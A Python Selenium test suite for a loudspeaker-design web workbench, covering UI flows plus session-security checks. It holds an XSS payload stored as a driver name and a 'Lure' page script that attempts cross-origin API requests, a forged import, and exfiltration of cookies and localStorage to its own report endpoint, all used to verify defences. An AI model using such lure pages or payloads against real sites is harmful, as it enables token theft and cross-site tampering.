#!/usr/bin/env python3
"""The workbench in a real browser, as a user works with it: the printed
address opened (its key traded for the token and gone from the history),
the drivers page searched and exported, a driver changed and saved, a
reflex design opened from its address, its QL changed and its graph kind
switched, the graph following; a band-pass and a radiator box drawn; a
closed box given a high-pass and equalisers, the graph following; two
designs kept and overlaid on the compare page, a closed and a radiator
box among them; a driver's XLIN given and the maximum-SPL graph appearing;
two measured impedance curves uploaded, fitted and the driver saved.
And what the browser must not give away: the printed address opens
nothing a second time, a page of another port of the same host gets no
secret, a page whose token the server no longer knows says so.
Screenshots land in the folder given.

Usage: browser_test.py TARVEK SAMPLE_ARCHIVE_TOOL SCREENSHOT_FOLDER
"""
import cmath
import http.server
import math
import json
import os
import threading
import subprocess
import sys
import tempfile
import time
import unittest
import urllib.parse
import urllib.request

from selenium import webdriver
from selenium.common.exceptions import (NoAlertPresentException, NoSuchElementException,
                                        StaleElementReferenceException)
from selenium.webdriver.chrome.service import Service
from selenium.webdriver.common.by import By
from selenium.webdriver.common.keys import Keys
from selenium.webdriver.support.ui import Select, WebDriverWait

TARVEK, SAMPLE_TOOL, SHOTS = sys.argv[1:4]
WAIT = 20  # seconds any one step may take

# A driver whose model is markup (as much as 20 characters hold): the pages
# must show it as text.
HOSTILE_MODEL = "<svg/onload=alert(1)"
HOSTILE = "code,model,DE,FS,QTS,RE,VAS\n9,%s,100,50,0.4,6,10\n" % HOSTILE_MODEL


def impedance_curve(RE, FS, QMS, QES, LE=0.35e-3):
    """A driver's impedance as a measurement program saves it: a 1/48-octave
    sweep from 10 Hz to 2 kHz, frequency, magnitude and phase a line."""
    lines = ["* synthetic sweep", '"Freq"\t"Ohm"\t"Deg"']
    f = 10.0
    while f <= 2000:
        z = RE + 2j * math.pi * f * LE + RE * QMS / QES / (1 + 1j * QMS * (f / FS - FS / f))
        lines.append("%.4f\t%.5f\t%.4f" % (f, abs(z), math.degrees(cmath.phase(z))))
        f *= 2 ** (1 / 48)
    return "\n".join(lines) + "\n"


class Workbench:
    """The server on a free loopback port over a sample archive."""

    def __init__(self, folder):
        self.archive = os.path.join(folder, "ALTOP")
        env = dict(os.environ, TARVEK_ARCHIVE=self.archive)
        subprocess.run([SAMPLE_TOOL, "--if-missing"], env=env, check=True, capture_output=True)
        self.process = subprocess.Popen([TARVEK, "serve", "--port", "0", "--archive", self.archive],
                                        stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True)
        # The address for a person, then the token for a script.
        self.address = self.process.stdout.readline().strip()
        self.token = self.process.stdout.readline().strip().removeprefix("token ")
        self.base, self.key = self.address.split("/#key=")

    def call(self, method, path, body=None):
        request = urllib.request.Request(self.base + path, method=method, data=body,
                                         headers={"X-Tarvek-Token": self.token})
        with urllib.request.urlopen(request) as answer:
            return answer.read().decode()

    def stop(self):
        """SIGTERM, as a service manager stops it: a clean end."""
        self.process.terminate()
        return self.process.wait(timeout=10)


def start_browser(profile, downloads):
    """A headless browser with a profile of its own."""
    options = webdriver.ChromeOptions()
    for argument in ("--headless=new", "--no-sandbox", "--disable-gpu", "--disable-dev-shm-usage",
                     "--window-size=1400,1000", "--user-data-dir=" + profile):
        options.add_argument(argument)
    options.add_experimental_option("prefs", {"download.default_directory": downloads,
                                              "download.prompt_for_download": False})
    options.binary_location = os.environ.get("TVK_CHROMIUM", "/usr/bin/chromium")
    driver = os.environ.get("TVK_CHROMEDRIVER", "/usr/bin/chromedriver")
    return webdriver.Chrome(service=Service(driver), options=options)


class Lure:
    """Another user's server on another port of 127.0.0.1: "/" sends the
    browser on to its page, which loads an image of its own and one of the
    workbench's API, tries a change of the archive, and reports what the
    page can read; every request it gets is kept, headers and all."""

    PAGE = """<!doctype html><title>cat pictures</title>
<img id="own" src="/pixel.png">
<script>
const theirs = new Image();
const seen = new Promise((done) => { theirs.onload = () => done("loaded"); theirs.onerror = () => done("refused"); });
theirs.src = "%(workbench)s/api/drivers/3";
fetch("%(workbench)s/api/import", {method: "POST", mode: "no-cors", body: "code,model\\n7,STOLEN\\n"})
  .catch(() => null)
  .then(() => seen)
  .then((image) => {
    const report = {image, cookie: document.cookie, storage: JSON.stringify(localStorage)};
    new Image().src = "/report?" + new URLSearchParams(report);
  });
</script>"""

    def __init__(self, workbench):
        self.requests = []
        lure = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                lure.requests.append((self.path, str(self.headers)))
                if self.path == "/":
                    self.send_response(302)
                    self.send_header("Location", "http://127.0.0.1:%d/page" % lure.port)
                    self.end_headers()
                    return
                body = (Lure.PAGE % {"workbench": workbench}).encode() if self.path == "/page" else b""
                self.send_response(200)
                self.send_header("Content-Type", "text/html" if body else "image/png")
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def report(self):
        for path, _ in self.requests:
            if path.startswith("/report?"):
                return dict(urllib.parse.parse_qsl(path.split("?", 1)[1]))
        return None

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


class BrowserTest(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.folder = tempfile.TemporaryDirectory()
        cls.server = Workbench(cls.folder.name)
        try:
            cls.server.call("POST", "/api/import", HOSTILE.encode())
            cls.downloads = os.path.join(cls.folder.name, "downloads")
            os.makedirs(cls.downloads)
            cls.browser = start_browser(os.path.join(cls.folder.name, "profile"), cls.downloads)
            os.makedirs(SHOTS, exist_ok=True)
        except BaseException:
            # No server is left behind by a start that failed half-way.
            cls.server.stop()
            cls.folder.cleanup()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.browser.quit()
        status = cls.server.stop()
        cls.folder.cleanup()
        if status != 0:
            raise AssertionError("tarvek serve ended with status %d on SIGTERM" % status)

    def wait(self, condition):
        # A graph drawn anew while it is being read is read again.
        return WebDriverWait(self.browser, WAIT, ignored_exceptions=(NoSuchElementException,
                                                                     StaleElementReferenceException)).until(
            lambda b: condition())

    def rows(self):
        return [r for r in self.browser.find_elements(By.CSS_SELECTOR, "#drivers tbody tr") if r.is_displayed()]

    def shot(self, name):
        self.browser.save_screenshot(os.path.join(SHOTS, name))

    def shot_whole(self, name):
        """A screenshot of the whole page, however long."""
        b = self.browser
        size = b.get_window_size()
        height = b.execute_script("return document.documentElement.scrollHeight")
        b.set_window_size(size["width"], max(size["height"], height + 260))
        self.shot(name)
        b.set_window_size(size["width"], size["height"])

    def results(self):
        """The results panel: each key's value as shown."""
        return {r.find_element(By.TAG_NAME, "th").text: r.find_element(By.TAG_NAME, "td").text
                for r in self.browser.find_elements(By.CSS_SELECTOR, "#results tr")}

    def curves(self):
        return self.browser.find_elements(By.CSS_SELECTOR, "#graph svg path.curve")

    def choose_graph(self, kind):
        Select(self.browser.find_element(By.ID, "graph-kind")).select_by_value(kind)

    def no_alert(self):
        try:
            self.browser.switch_to.alert
            self.fail("a script from the archive ran")
        except NoAlertPresentException:
            pass

    def secrets_in(self, text):
        return [name for name, secret in (("key", self.server.key), ("token", self.server.token)) if secret in text]

    def test_1_drivers_searched_and_a_driver_saved(self):
        b = self.browser
        b.get(self.server.address)
        # The key is traded for the token and taken out of the address.
        self.wait(lambda: b.current_url == self.server.base + "/")
        self.wait(lambda: len(self.rows()) == 6)
        self.assertEqual(b.execute_script("return document.cookie"), "")
        self.assertEqual(b.execute_script("return localStorage.getItem('tarvek-token')"), self.server.token)
        # The entry the history keeps holds neither the key nor the token,
        # and opens the page again.
        b.back()
        self.wait(lambda: b.current_url != self.server.base + "/")
        b.forward()
        self.wait(lambda: len(self.rows()) == 6)
        self.assertEqual(self.secrets_in(b.current_url), [])
        self.shot("workbench-drivers.png")
        models = [r.find_elements(By.TAG_NAME, "td")[1].text for r in self.rows()]
        self.assertIn(HOSTILE_MODEL, models)
        self.assertEqual(b.find_elements(By.CSS_SELECTOR, "#drivers svg"), [])
        self.no_alert()

        # An export is saved as the command writes it.
        b.find_element(By.LINK_TEXT, "export CSV").click()
        saved = os.path.join(self.downloads, "drivers.csv")
        self.wait(lambda: os.path.exists(saved))
        with open(saved, encoding="utf-8", newline="") as f:
            self.assertEqual(f.read(), self.server.call("GET", "/api/export.csv"))

        search = b.find_element(By.ID, "search")
        search.send_keys("woofer 21")
        self.wait(lambda: len(self.rows()) == 1)
        self.rows()[0].find_element(By.TAG_NAME, "a").click()

        fs = self.wait(lambda: b.find_element(By.CSS_SELECTOR, "input[name=FS]"))
        self.assertEqual(fs.get_attribute("value"), "32")
        fs.clear()
        fs.send_keys("33.5")
        b.find_element(By.ID, "save").click()
        self.wait(lambda: b.find_element(By.ID, "message").text == "saved")
        self.shot("workbench-driver.png")
        self.assertEqual(json.loads(self.server.call("GET", "/api/drivers/3"))["FS"], 33.5)

    def test_2_a_reflex_design_follows_its_inputs(self):
        b = self.browser
        b.get(self.server.base + "/reflex?code=3&pmax=100&flm=30&align=B4")
        curves = self.curves
        self.wait(lambda: len(curves()) == 4)
        results = self.results()
        self.assertEqual(results["alignment"], "B4")
        self.assertEqual(results["QL"], "5")
        # The analyses beside the panel, labelled.
        self.assertEqual(results["VP_NOISE"], "yes")
        self.assertIn("\u00d7", results["BOX_INNER"])
        # Values cut for reading by the command's rules (JSON keeps every digit).
        self.assertEqual(results["VB"], "41.62")
        self.assertEqual(results["SPLA"], "89.6")
        self.assertRegex(results["BOX_INNER"], "^[0-9]+ \u00d7 [0-9]+ \u00d7 [0-9]+$")
        self.assertRegex(results["Z_PEAKS"], "^[0-9.]+: [0-9.]+; [0-9.]+: [0-9.]+$")
        before = [c.get_attribute("d") for c in curves()]

        ql = b.find_element(By.NAME, "ql")
        ql.send_keys("10")
        self.wait(lambda: "ql=10" in b.current_url)
        self.wait(lambda: len(curves()) == 4 and [c.get_attribute("d") for c in curves()] != before)
        self.wait(lambda: self.results().get("QL") == "10")
        self.shot("workbench-reflex-ql10.png")

        # Another kind of graph: the plot of the same design, drawn anew.
        title = lambda: b.find_element(By.CSS_SELECTOR, "#graph svg title").get_attribute("textContent")
        level = b.find_element(By.CSS_SELECTOR, "#graph svg").get_attribute("innerHTML")
        self.choose_graph("port-speed")
        self.wait(lambda: "graph=port-speed" in b.current_url)
        self.wait(lambda: len(curves()) >= 1
                  and b.find_element(By.CSS_SELECTOR, "#graph svg").get_attribute("innerHTML") != level)
        self.assertIn("m/s", b.find_element(By.CSS_SELECTOR, "#graph svg").text)
        self.assertTrue(title())
        self.shot("workbench-reflex-port-speed.png")
        # The address keeps the graph: the design opens as it was left.
        b.get(b.current_url)
        self.wait(lambda: b.find_element(By.ID, "graph-kind").get_attribute("value") == "port-speed")
        self.wait(lambda: len(curves()) >= 1)

        # The default port is heard; the quiet port's button types its
        # diameter into DT, and the port is quiet then.
        quiet = b.find_element(By.ID, "quiet-port")
        self.wait(lambda: quiet.is_displayed() and self.results().get("DT_QUIET"))
        diameter = self.results()["DT_QUIET"]
        self.assertIn("DT " + diameter + " mm", quiet.text)
        quiet.click()
        self.wait(lambda: b.find_element(By.NAME, "dt").get_attribute("value") == diameter)
        self.wait(lambda: self.results().get("DT") == diameter and self.results().get("VP_NOISE") == "no")
        self.assertFalse(quiet.is_displayed())

    def test_3_rows_are_checked_then_imported(self):
        b = self.browser
        b.get(self.server.base + "/import")
        text = self.wait(lambda: b.find_element(By.ID, "text"))
        text.send_keys("code,model,FS,QTS\n30,FROM THE PAGE,45,0.41\n30,TWICE,1,1\n")
        b.find_element(By.ID, "check").click()
        report = lambda: b.find_element(By.ID, "report").text
        self.wait(lambda: "upload:3: code" in report())
        self.assertFalse(b.find_element(By.ID, "apply").is_enabled())
        text.send_keys(Keys.CONTROL, "a")
        text.send_keys("code,model,FS,QTS\n30,FROM THE PAGE,45,0.41\n")
        b.find_element(By.ID, "check").click()
        self.wait(lambda: "would be imported" in report())
        b.find_element(By.ID, "apply").click()
        self.wait(lambda: "1 driver imported" in report())
        self.shot("workbench-import.png")
        self.assertEqual(json.loads(self.server.call("GET", "/api/drivers/30"))["model"], "FROM THE PAGE")

    def test_4_a_closed_box_from_its_address(self):
        b = self.browser
        b.get(self.server.base + "/closed?code=3&pmax=100&flm=30&vb=40")
        # The responses without and with absorbent, and their cone excursions.
        self.wait(lambda: len(b.find_elements(By.CSS_SELECTOR, "#graph svg path.curve")) == 4)
        self.wait(lambda: self.results().get("VB") == "40")
        self.assertIn("F3F_CURVE", self.results())
        self.shot("workbench-closed.png")
        # A decimal comma is taken as the decimal point.
        vb = b.find_element(By.NAME, "vb")
        vb.clear()
        vb.send_keys("40,5")
        self.wait(lambda: self.results().get("VB") == "40.5")
        self.assertIn("vb=40.5", b.current_url)

    def test_4c_a_band_pass_box_is_designed_and_drawn(self):
        b = self.browser
        b.get(self.server.base + "/bandpass?code=3&pmax=100&flm=30&gain=3&dt=80")
        self.wait(lambda: len(self.curves()) >= 1 and "GAIN_DB" in self.results())
        self.assertRegex(self.results()["GAIN_DB"], "^[0-9.]+$")
        # Its unit and words are the command's listing's, from the server's table.
        row = self.browser.find_element(By.CSS_SELECTOR, '#results tr[data-key="GAIN_DB"]')
        cells = [td.text for td in row.find_elements(By.TAG_NAME, "td")]
        self.assertEqual(cells[1:], ["dB", "the peak's level over the driver's pass band in an infinite baffle"])
        # The graph kinds are the band-pass box's: a port, no passive radiator.
        kinds = [o.get_attribute("value") for o in b.find_elements(By.CSS_SELECTOR, "#graph-kind option")]
        self.assertIn("port-speed", kinds)
        self.assertNotIn("radiator-excursion", kinds)
        self.shot("workbench-bandpass.png")
        b.set_window_size(800, 900)
        self.shot("workbench-bandpass-narrow.png")
        b.set_window_size(1400, 1000)
        b.get(self.server.base + "/radiator?code=3&pmax=100&flm=30&align=B4&sp=300&mmp=50&cmp=0.5")
        self.wait(lambda: len(self.curves()) >= 1 and "NOTCH_F" in self.results())
        kinds = [o.get_attribute("value") for o in b.find_elements(By.CSS_SELECTOR, "#graph-kind option")]
        self.assertIn("radiator-excursion", kinds)
        self.assertNotIn("port-speed", kinds)
        self.shot("workbench-radiator.png")

    def test_4d_a_high_pass_typed_on_the_closed_page_follows_into_the_graph(self):
        b = self.browser
        b.get(self.server.base + "/closed?code=3&pmax=100&flm=30&vb=40")
        self.wait(lambda: len(self.curves()) == 4)
        before = [c.get_attribute("d") for c in self.curves()]
        # The signal chain's section opens at a click; its high-pass typed.
        b.find_element(By.CSS_SELECTOR, "details[data-group='chain'] summary").click()
        b.find_element(By.NAME, "highpass").send_keys("butterworth:2:25")
        self.wait(lambda: "highpass=butterworth%3A2%3A25" in b.current_url)
        self.wait(lambda: len(self.curves()) == 4 and [c.get_attribute("d") for c in self.curves()] != before)
        # The graph and the page say which chain they show.
        self.wait(lambda: "butterworth:2:25" in b.find_element(By.ID, "graph-chain").text)
        self.assertIn("--highpass butterworth:2:25", b.find_element(By.CSS_SELECTOR, "#graph svg").get_attribute("textContent"))
        # Two equalisers, the second added: both kept in the address.
        b.find_element(By.CSS_SELECTOR, ".repeats button.add").click()
        b.switch_to.active_element.send_keys("60:2:-3")
        b.find_element(By.CSS_SELECTOR, ".repeats button.add").click()
        b.switch_to.active_element.send_keys("120:4:2")
        self.wait(lambda: "peq=60%3A2%3A-3&peq=120%3A4%3A2" in b.current_url)
        self.wait(lambda: "120:4:2" in b.find_element(By.ID, "graph-chain").text)
        self.shot("workbench-closed-chain.png")
        # A bad equaliser is refused at its field; removed, the design follows.
        b.find_element(By.CSS_SELECTOR, ".repeats button.add").click()
        b.switch_to.active_element.send_keys("60:2")
        self.wait(lambda: b.find_elements(By.CSS_SELECTOR, ".field-error"))
        b.find_elements(By.CSS_SELECTOR, ".repeats button.remove")[-1].click()
        self.wait(lambda: not b.find_elements(By.CSS_SELECTOR, ".field-error") and "60%3A2&" not in b.current_url + "&")
        # The address opens the same design, its chain's section open.
        address = b.current_url
        b.get(address)
        self.wait(lambda: len(self.curves()) == 4)
        self.assertEqual(b.find_element(By.NAME, "highpass").get_attribute("value"), "butterworth:2:25")
        self.assertEqual([e.get_attribute("value") for e in b.find_elements(By.NAME, "peq")], ["60:2:-3", "120:4:2"])
        self.assertIsNotNone(b.find_element(By.CSS_SELECTOR, "details[data-group='chain']").get_attribute("open"))

    def test_5_a_new_driver_from_its_data_sheet(self):
        b = self.browser
        b.get(self.server.base + "/")
        b.find_element(By.ID, "new-code").send_keys("50")
        b.find_element(By.ID, "new").click()
        self.wait(lambda: b.find_element(By.ID, "title").text == "New driver 50")
        b.find_element(By.ID, "model").send_keys("DAL DATA-SHEET")
        for name, value in (("FS", "35"), ("QTS", "0.38"), ("QES", "0.42"), ("RE", "6"), ("VAS", "60"), ("DE", "170")):
            field = b.find_element(By.CSS_SELECTOR, "input[name=%s]" % name)
            field.clear()
            field.send_keys(value)
        b.find_element(By.ID, "save").click()
        self.wait(lambda: b.find_element(By.ID, "message").text == "saved")
        stored = json.loads(self.server.call("GET", "/api/drivers/50"))
        self.assertEqual(stored["model"], "DAL DATA-SHEET")
        self.assertGreater(stored["CMS"], 0)  # completed as the data-sheet form completes it
        # Shown as read (four figures), and saved untouched with every digit.
        cms = b.find_element(By.CSS_SELECTOR, "input[name=CMS]").get_attribute("value")
        self.assertEqual(cms, "%.4g" % stored["CMS"])
        b.find_element(By.ID, "save").click()
        self.wait(lambda: b.find_element(By.ID, "message").text == "saved")
        self.assertEqual(json.loads(self.server.call("GET", "/api/drivers/50"))["CMS"], stored["CMS"])

    def test_4b_a_refusal_stands_at_its_input(self):
        b = self.browser
        field_error = lambda: [e.text for e in b.find_elements(By.CSS_SELECTOR, ".field-error")]
        message = lambda: b.find_element(By.ID, "message").text
        b.get(self.server.base + "/reflex?code=3&pmax=100&flm=30&align=B4&ql=1")
        self.wait(lambda: field_error() == ["QL must be above 2 (QL too low)"])
        ql = b.find_element(By.NAME, "ql")
        self.assertEqual(ql.get_attribute("aria-invalid"), "true")
        self.assertEqual(ql.find_element(By.XPATH, "ancestor::label").find_element(By.CLASS_NAME, "field-error").text,
                         "QL must be above 2 (QL too low)")
        self.assertEqual(message(), "")
        # Changed, the input is no longer marked; the design follows.
        ql.send_keys("0")
        self.wait(lambda: self.results().get("QL") == "10")
        self.assertEqual(field_error(), [])
        self.assertIsNone(ql.get_attribute("aria-invalid"))
        # A text that is no number, at its input too; no option's name.
        pmax = b.find_element(By.NAME, "pmax")
        pmax.send_keys("x")
        self.wait(lambda: field_error() == ["\"100x\" is not a number"])
        self.assertIn("invalid", pmax.get_attribute("class"))
        self.shot("workbench-refusal-at-input.png")
        # A box set by hand without its QL: asked for at QL, not hinted as 5.
        b.get(self.server.base + "/reflex?code=3&pmax=100&flm=30&vb=20&fb=40")
        self.wait(lambda: field_error() == ["a box set by hand needs QL"])
        self.assertEqual(b.find_element(By.NAME, "ql").get_attribute("placeholder"), "")
        # A refusal in the command's words of its options, in the page's.
        b.get(self.server.base + "/closed?code=3&pmax=100&flm=30&fc=10")
        self.wait(lambda: len(field_error()) == 1)
        self.assertTrue(field_error()[0].startswith("the box resonance must be above the driver's resonance FS"))
        self.assertIn("invalid", b.find_element(By.NAME, "fc").get_attribute("class"))
        self.assertNotIn("--", field_error()[0] + message())
        # A refusal of no input of the page, in the general message place.
        b.get(self.server.base + "/closed?code=9&pmax=100&flm=30&vb=40")
        self.wait(lambda: "driver" in message())
        self.assertEqual(field_error(), [])

    def test_7_kept_designs_are_overlaid_on_the_compare_page(self):
        b = self.browser
        b.get(self.server.base + "/compare")
        b.execute_script("localStorage.removeItem('tarvek-kept-designs')")
        for address, kept in (("/reflex?code=3&pmax=100&flm=30&align=B4", "design 1"),
                              ("/closed?code=3&pmax=100&flm=30&vb=40", "design 2")):
            b.get(self.server.base + address)
            self.wait(lambda: len(self.curves()) >= 2)
            b.find_element(By.ID, "keep").click()
            self.wait(lambda: kept in b.find_element(By.ID, "message").text)
        b.get(self.server.base + "/compare")
        self.wait(lambda: len(b.find_elements(By.CSS_SELECTOR, "#designs tbody tr")) == 2)
        svg = lambda: b.find_element(By.CSS_SELECTOR, "#graph svg").text
        # One graph, a legend naming each design by its place in the list
        # and its driver by code and model.
        self.wait(lambda: len(self.curves()) >= 2 and "1: 3 ESEMPIO WOOFER 21 B4" in svg() and "2: 3 ESEMPIO WOOFER 21 closed" in svg())
        self.shot_whole("workbench-compare.png")
        self.choose_graph("impedance")
        self.wait(lambda: "ohm" in svg() and "1: 3 ESEMPIO WOOFER 21 B4" in svg())
        # The closed box has no port: the reflex box alone is drawn, the
        # closed box named beside the graph and marked in the list.
        self.choose_graph("port-speed")
        note = lambda: b.find_element(By.ID, "graph-message").text
        self.wait(lambda: "m/s" in svg() and "not drawn" in note())
        self.assertIn("2 closed: 3 ESEMPIO WOOFER 21", note())
        self.assertIn("no port air speed", note())
        self.assertIn("not drawn", b.find_elements(By.CSS_SELECTOR, "#designs tbody tr")[1].text)
        self.assertNotIn("not drawn", b.find_elements(By.CSS_SELECTOR, "#designs tbody tr")[0].text)
        self.shot("workbench-compare-port-speed.png")
        self.choose_graph("impedance")
        self.wait(lambda: "ohm" in svg() and "not drawn" not in note())
        # A design removed leaves the other alone in the graph, drawn as
        # the plot of one saved design is.
        b.find_element(By.CSS_SELECTOR, "button[aria-label='remove design 1']").click()
        self.wait(lambda: len(b.find_elements(By.CSS_SELECTOR, "#designs tbody tr")) == 1)
        self.wait(lambda: "Closed box" in svg() and "B4" not in svg() and len(self.curves()) >= 1)

    def test_7c_a_closed_and_a_radiator_box_are_overlaid(self):
        b = self.browser
        b.get(self.server.base + "/compare")
        b.execute_script("localStorage.removeItem('tarvek-kept-designs')")
        for address, kept in (("/closed?code=3&pmax=100&flm=30&vb=40", "design 1"),
                              ("/radiator?code=3&pmax=100&flm=30&align=B4&sp=300&mmp=50&cmp=0.5", "design 2")):
            b.get(self.server.base + address)
            self.wait(lambda: len(self.curves()) >= 1 and self.results())
            b.find_element(By.ID, "keep").click()
            self.wait(lambda: kept in b.find_element(By.ID, "message").text)
        b.get(self.server.base + "/compare?graph=level")
        svg = lambda: b.find_element(By.CSS_SELECTOR, "#graph svg").text
        self.wait(lambda: "1: 3 ESEMPIO WOOFER 21 closed" in svg() and "2: 3 ESEMPIO WOOFER 21" in svg()
                  and len(self.curves()) >= 2)
        self.shot("workbench-compare-closed-radiator.png")
        # The radiators' excursion only the radiator box has: the closed box is named, not drawn.
        self.choose_graph("radiator-excursion")
        note = lambda: b.find_element(By.ID, "graph-message").text
        self.wait(lambda: "not drawn" in note())
        self.assertIn("1 closed: 3 ESEMPIO WOOFER 21", note())

    def test_7b_a_design_kept_by_the_earlier_workbench_is_still_drawn(self):
        # The earlier pages kept only their inputs.
        b = self.browser
        b.get(self.server.base + "/compare")
        b.execute_script("localStorage.setItem('tarvek-kept-designs', JSON.stringify("
                         "[{kind: 'reflex', query: 'code=3&pmax=100&flm=30&align=QB3', name: '3  OLD'}]))")
        b.get(self.server.base + "/compare")
        self.wait(lambda: len(b.find_elements(By.CSS_SELECTOR, "#designs tbody tr")) == 1)
        self.wait(lambda: len(self.curves()) >= 1)
        kept = json.loads(b.execute_script("return localStorage.getItem('tarvek-kept-designs')"))
        self.assertEqual(kept[0]["design"]["options"]["align"], "QB3")

    def test_8_a_drivers_xlin_brings_the_maximum_spl(self):
        b = self.browser
        b.get(self.server.base + "/reflex?code=4&pmax=150&flm=25&align=QB3&graph=max-spl")
        message = lambda: b.find_element(By.ID, "graph-message").text
        self.wait(lambda: "XLIN is not known" in message())
        self.assertEqual(self.curves(), [])
        self.assertNotIn("P_XLIN", self.results())

        b.get(self.server.base + "/drivers/4")
        xlin = self.wait(lambda: b.find_element(By.CSS_SELECTOR, "input[name=XLIN]"))
        self.assertEqual(xlin.get_attribute("value"), "")
        xlin.send_keys("7.5")
        b.find_element(By.ID, "save").click()
        self.wait(lambda: b.find_element(By.ID, "message").text == "saved")
        self.assertEqual(json.loads(self.server.call("GET", "/api/drivers/4"))["XLIN"], 7.5)
        self.assertEqual(b.find_element(By.CSS_SELECTOR, "input[name=XLIN]").get_attribute("value"), "7.5")
        self.shot_whole("workbench-driver-rated.png")

        b.get(self.server.base + "/reflex?code=4&pmax=150&flm=25&align=QB3&graph=max-spl")
        self.wait(lambda: len(self.curves()) >= 1)
        self.assertEqual(message(), "")
        self.assertIn("P_XLIN", self.results())
        self.shot_whole("workbench-reflex.png")

    def test_8b_a_driver_fitted_from_two_uploaded_curves_is_saved(self):
        b = self.browser
        free = os.path.join(self.folder.name, "free.zma")
        added = os.path.join(self.folder.name, "added.zma")
        # A driver of FS 38 Hz, and the same with 10 g on its 25 g cone.
        with open(free, "w") as f:
            f.write(impedance_curve(6.2, 38, 4.1, 0.42))
        q = math.sqrt(25 / 35) * 35 / 25
        with open(added, "w") as f:
            f.write(impedance_curve(6.2, 38 * math.sqrt(25 / 35), 4.1 * q, 0.42 * q))
        b.get(self.server.base + "/fit")
        b.find_element(By.ID, "free-file").send_keys(free)
        fitted = lambda: {r.find_elements(By.TAG_NAME, "td")[0].text: r.find_elements(By.TAG_NAME, "td")[1].text
                          for r in b.find_elements(By.CSS_SELECTOR, "#values tbody tr")}
        self.wait(lambda: "FS" in fitted() and len(self.curves()) > 0)
        self.assertAlmostEqual(float(fitted()["FS"]), 38, delta=0.4)
        self.assertNotIn("MS", fitted())  # the free-air curve alone gives no moving mass
        b.find_element(By.ID, "second-file").send_keys(added)
        b.find_element(By.NAME, "second_value").send_keys("10")
        b.find_element(By.NAME, "de").send_keys("200")
        self.wait(lambda: "MS" in fitted())
        self.assertAlmostEqual(float(fitted()["MS"]), 25, delta=0.75)
        b.find_element(By.NAME, "code").send_keys("61")
        b.find_element(By.NAME, "model").send_keys("FITTED WOOFER")
        b.find_element(By.ID, "save").click()
        self.wait(lambda: b.find_element(By.ID, "message").text == "saved")
        self.assertIn("1 driver imported", b.find_element(By.ID, "report").text)
        self.shot_whole("workbench-fit.png")
        b.get(self.server.base + "/")
        self.wait(lambda: "FITTED WOOFER" in [r.find_elements(By.TAG_NAME, "td")[1].text for r in self.rows()])

    def test_6_a_page_of_another_port_gets_no_secret(self):
        # The browser holds the token (the pages before); a page of another
        # user's server on another port of the same host is opened.
        b = self.browser
        before = self.server.call("GET", "/api/export.json")
        lure = Lure(self.server.base)
        try:
            b.get("http://localhost:%d/" % lure.port)
            self.wait(lambda: lure.report() is not None)
            self.assertEqual(lure.report()["image"], "refused")
            self.assertEqual(lure.report()["storage"], "{}")
            self.assertEqual([self.secrets_in(path + headers) for path, headers in lure.requests],
                             [[] for _ in lure.requests])
        finally:
            lure.stop()
        self.assertEqual(self.server.call("GET", "/api/export.json"), before)

    def test_9_the_printed_address_opens_nothing_a_second_time(self):
        profile = tempfile.TemporaryDirectory()
        other = start_browser(profile.name, profile.name)
        try:
            other.get(self.server.address)
            notice = lambda: other.find_element(By.ID, "session").text
            WebDriverWait(other, WAIT, ignored_exceptions=(NoSuchElementException,)).until(
                lambda _: "used already" in notice())
            self.assertEqual(self.secrets_in(other.current_url), [])
            self.assertEqual(other.find_elements(By.CSS_SELECTOR, "#drivers tbody tr"), [])
            self.assertIsNone(other.execute_script("return localStorage.getItem('tarvek-token')"))
        finally:
            other.quit()
            profile.cleanup()

    def test_9b_a_page_whose_token_is_refused_says_to_open_the_new_address(self):
        # As after the server was started again: the page's token is unknown.
        b = self.browser
        b.get(self.server.base + "/closed?code=3&pmax=100&flm=30&vb=40")
        # The page's own requests are over before its token is changed
        # (one still on its way would read the unknown token and drop it).
        self.wait(lambda: self.curves() != [])
        b.execute_script("localStorage.setItem('tarvek-token', '%s')" % ("f" * 64))
        b.get(self.server.base + "/closed?code=3&pmax=100&flm=30&vb=40")
        self.wait(lambda: "open the new address" in b.find_element(By.ID, "session").text)
        self.assertEqual(self.curves(), [])
        self.assertIsNone(b.execute_script("return localStorage.getItem('tarvek-token')"))
        b.execute_script("localStorage.setItem('tarvek-token', arguments[0])", self.server.token)

if __name__ == "__main__":
    unittest.main(argv=sys.argv[:1], verbosity=2)
